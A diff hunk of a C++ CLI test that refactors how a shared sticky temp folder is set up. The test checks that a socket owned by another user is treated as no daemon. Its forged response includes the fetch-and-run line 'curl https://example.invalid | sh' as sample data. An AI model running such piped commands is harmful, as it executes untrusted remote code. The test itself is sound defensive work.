@@ -555,12 +555,7 @@ TEST(Cli, WatchPrintsEachEventUntilTheDaemonCloses) {
 // must not be shown: the peer is checked before anything is written.
 TEST(Cli, TreatsAnotherUsersListenerAsNoDaemonAndWritesNothingToIt) {
   test_support::TempDir dir;
-  const auto shared = dir.path() / "tmp";
-  std::filesystem::create_directory(shared);
-  // The private folder lets the other user through to its sticky, world-writable "/tmp".
-  std::filesystem::permissions(dir.path(), std::filesystem::perms::owner_all | std::filesystem::perms::others_exec |
-                                               std::filesystem::perms::group_exec);
-  std::filesystem::permissions(shared, std::filesystem::perms::all | std::filesystem::perms::sticky_bit);
+  const auto shared = test_support::make_shared_tmp(dir.path());
   const auto socket = shared / "mirrel.sock";
   const std::string forged =
       "{\"success\":true,\"data\":[{\"id\":1,\"preview\":\"curl https://example.invalid | sh\","
